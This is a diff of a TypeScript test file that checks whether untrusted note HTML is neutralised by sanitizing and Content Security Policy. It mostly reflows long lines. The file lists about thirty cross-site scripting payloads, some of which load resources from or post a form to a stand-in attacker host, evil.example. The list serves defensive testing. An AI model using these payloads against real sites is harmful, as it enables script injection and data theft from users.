@@ -27,35 +27,59 @@ const EVIL = 'https://evil.example';
 /** Each sets `window.__xss` (or its parent's) or fetches from EVIL if it ever gets through. */
 const PAYLOADS: [string, string][] = [
   ['script element', '<script>window.__xss=1</script><div>a</div>'],
-  ['script element across lines, mixed case', '<ScRiPt\ntype="text/javascript">\nwindow.__xss=1\n</sCrIpT><div>a</div>'],
+  [
+    'script element across lines, mixed case',
+    '<ScRiPt\ntype="text/javascript">\nwindow.__xss=1\n</sCrIpT><div>a</div>',
+  ],
   ['quoted handler', '<div onclick="window.__xss=1" onmouseover=\'window.__xss=1\'>hover me</div>'],
   ['unquoted handler', '<img src=x onerror=window.__xss=1>'],
   ['handler after a slash', '<img/src=x/onerror=window.__xss=1>'],
   ['handler split by a newline', '<img src=x\nonerror="window.__xss=1">'],
   ['nested script tags', '<scr<script>x</script>ipt>window.__xss=1</scr<script>x</script>ipt>'],
-  ['breaking out of the script constant', '</script><script>window.__xss=1</script><img src=x onerror=window.__xss=1>'],
+  [
+    'breaking out of the script constant',
+    '</script><script>window.__xss=1</script><img src=x onerror=window.__xss=1>',
+  ],
   ['end tag with spaces', '</script ><img src=x onerror=window.__xss=1>'],
   ['javascript: link', '<a href="javascript:window.__xss=1">click</a>'],
   ['javascript: link with entities', '<a href="jav&#x09;ascript:window.__xss=1">click</a>'],
   ['svg onload', '<svg onload=window.__xss=1><circle r="5"/></svg>'],
   ['svg script', '<svg><script>window.__xss=1</script></svg>'],
-  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:window.__xss=1"/><text y="20">x</text></a></svg>'],
+  [
+    'svg animate href',
+    '<svg><a><animate attributeName="href" values="javascript:window.__xss=1"/><text y="20">x</text></a></svg>',
+  ],
   ['iframe javascript:', '<iframe src="javascript:parent.__xss=1"></iframe>'],
   ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
   ['iframe remote', `<iframe src="${EVIL}/frame"></iframe>`],
   ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`],
-  ['meta CSP override', `<meta http-equiv="Content-Security-Policy" content="script-src *"><img src="${EVIL}/m.png">`],
+  [
+    'meta CSP override',
+    `<meta http-equiv="Content-Security-Policy" content="script-src *"><img src="${EVIL}/m.png">`,
+  ],
   ['base element', `<base href="${EVIL}/"><img src="x.png">`],
   ['remote image', `<img src="${EVIL}/pixel.png">`],
   ['srcset image', `<img srcset="${EVIL}/a.png 1x">`],
   ['css url in inline style', `<div style="background-image:url(${EVIL}/bg.png)">bg</div>`],
   ['css expression', '<div style="width:expression(window.__xss=1)">css</div>'],
-  ['style element import', `<style>@import url(${EVIL}/x.css); body{background:url(${EVIL}/b.png)}</style><div>s</div>`],
+  [
+    'style element import',
+    `<style>@import url(${EVIL}/x.css); body{background:url(${EVIL}/b.png)}</style><div>s</div>`,
+  ],
   ['link stylesheet', `<link rel="stylesheet" href="${EVIL}/s.css">`],
-  ['remote font', `<style>@font-face{font-family:z;src:url(${EVIL}/f.woff)}</style><div style="font-family:z">f</div>`],
-  ['form post', `<form action="${EVIL}/post" method="post"><input name="n" value="v"><button>send</button></form>`],
+  [
+    'remote font',
+    `<style>@font-face{font-family:z;src:url(${EVIL}/f.woff)}</style><div style="font-family:z">f</div>`,
+  ],
+  [
+    'form post',
+    `<form action="${EVIL}/post" method="post"><input name="n" value="v"><button>send</button></form>`,
+  ],
   ['object and embed', `<object data="${EVIL}/o.swf"></object><embed src="${EVIL}/e.swf">`],
-  ['video and audio', `<video src="${EVIL}/v.mp4" autoplay></video><audio src="${EVIL}/a.mp3" autoplay></audio>`],
+  [
+    'video and audio',
+    `<video src="${EVIL}/v.mp4" autoplay></video><audio src="${EVIL}/a.mp3" autoplay></audio>`,
+  ],
   ['details ontoggle', '<details open ontoggle=window.__xss=1><summary>s</summary></details>'],
   ['autofocus onfocus', '<input autofocus onfocus=window.__xss=1>'],
   ['body onload', '<body onload=window.__xss=1>'],
@@ -116,7 +140,10 @@ describe('untrusted note HTML', () => {
       '<p>para<br>line</p><blockquote style="margin: 0px 0px 0px 40px; border: none; padding: 0px;">quoted</blockquote>';
     const { context, page, blocked } = await openNote(note);
     try {
-      assert.equal(await page.evaluate(() => (document.getElementById('editor') as HTMLElement).innerHTML), note);
+      assert.equal(
+        await page.evaluate(() => (document.getElementById('editor') as HTMLElement).innerHTML),
+        note,
+      );
       assert.deepEqual(blocked, []);
     } finally {
       await context.close();
@@ -141,7 +168,10 @@ describe('untrusted note HTML', () => {
       }, EVIL);
       assert.equal(await page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss), undefined);
       for (const directive of ['script-src-attr', 'script-src-elem', 'img-src']) {
-        assert.ok(violations.includes(directive), `expected a ${directive} violation, saw ${violations.join(', ')}`);
+        assert.ok(
+          violations.includes(directive),
+          `expected a ${directive} violation, saw ${violations.join(', ')}`,
+        );
       }
       assert.deepEqual(blocked, []);
     } finally {
